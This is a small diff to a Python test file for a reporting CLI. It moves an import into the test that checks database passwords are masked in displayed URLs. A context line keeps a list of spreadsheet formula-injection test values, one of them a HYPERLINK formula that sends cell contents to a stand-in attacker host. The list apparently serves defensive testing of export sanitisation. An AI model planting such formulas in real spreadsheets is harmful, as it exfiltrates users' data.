@@ -15,7 +15,6 @@ import pytest
 from sqlalchemy.engine import make_url
 
 from reports import cli
-from reports.cli.urls import shown_url
 
 HOSTILE = ['=HYPERLINK("http://evil.example/?"&A1,"click")', "+1", "-x", "@SUM(A1)", "\tx", "\rx"]
 
@@ -91,6 +90,8 @@ def test_no_message_shows_the_password(run, monkeypatch, url, source):
     ],
 )
 def test_shown_url_hides_the_password_of_every_shape(url):
+    from reports.cli.urls import shown_url
+
     shown = shown_url(url)
     assert "SECRET" not in shown and "***" in shown
     assert "h1" in shown  # the rest stays, to say which database it was
